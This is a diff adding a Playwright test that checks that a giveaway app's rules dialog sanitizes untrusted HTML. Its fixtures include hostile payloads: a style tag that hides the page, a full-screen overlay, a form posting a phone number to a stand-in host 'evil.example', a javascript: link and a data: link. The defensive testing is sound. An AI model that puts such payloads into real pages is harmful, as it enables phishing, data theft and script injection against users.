@@ -127,4 +127,42 @@ test.describe('giveaway rules dialog', () => {
     await dialog.getByRole('button', { name: 'I accept' }).click()
     await expect(dialog).toHaveCount(0)
   })
+
+  test('the rules HTML can neither restyle the app nor post a form, and its links open web addresses in a new window', async ({ page }) => {
+    await openApp(page)
+    await page.evaluate(async () => {
+      const w = window as unknown as { __kestrelleTest: Hooks }
+      await w.__kestrelleTest.mountComponent('TermsAndConditions', {
+        terms: [
+          '<style>body{display:none}</style>',
+          '<p style="position:fixed;inset:0;background:red">Rules</p>',
+          '<form action="https://evil.example/collect" method="post"><label>Phone <input name="phone"></label><select name="s"><option>a</option></select><textarea name="t"></textarea><button formaction="https://evil.example/b">Enter</button></form>',
+          '<a href="https://example.com/rules" target="_self">Full rules</a>',
+          '<a href="javascript:window.__pwned=3">Script link</a>',
+          '<a href="data:text/html,hi">Data link</a>',
+          '<a href="/#/login">In-app link</a>',
+        ].join(''),
+      })
+    })
+
+    await page.getByRole('button', { name: 'Read Official Rules' }).click()
+    const dialog = page.getByRole('dialog')
+    const rules = dialog.locator('.terms-rules')
+    await expect(rules.getByText('Rules', { exact: true })).toBeVisible()
+    await expect(rules.locator('style, form, input, select, option, textarea, button, label, [style]')).toHaveCount(0)
+    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
+
+    await expect(rules.getByRole('link', { name: 'Full rules' })).toHaveAttribute('href', 'https://example.com/rules')
+    await expect(rules.getByRole('link', { name: 'Full rules' })).toHaveAttribute('target', '_blank')
+    await expect(rules.getByRole('link', { name: 'Full rules' })).toHaveAttribute('rel', 'noopener noreferrer')
+    for (const text of ['Script link', 'Data link', 'In-app link']) {
+      await expect(rules.getByText(text)).toBeVisible()
+      await expect(rules.getByText(text)).not.toHaveAttribute('href')
+    }
+
+    await dialog.getByRole('button', { name: 'Close' }).click()
+    await expect(dialog).toHaveCount(0)
+    await expect(page.getByRole('button', { name: 'Read Official Rules' })).toBeVisible()
+    expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined()
+  })
 })
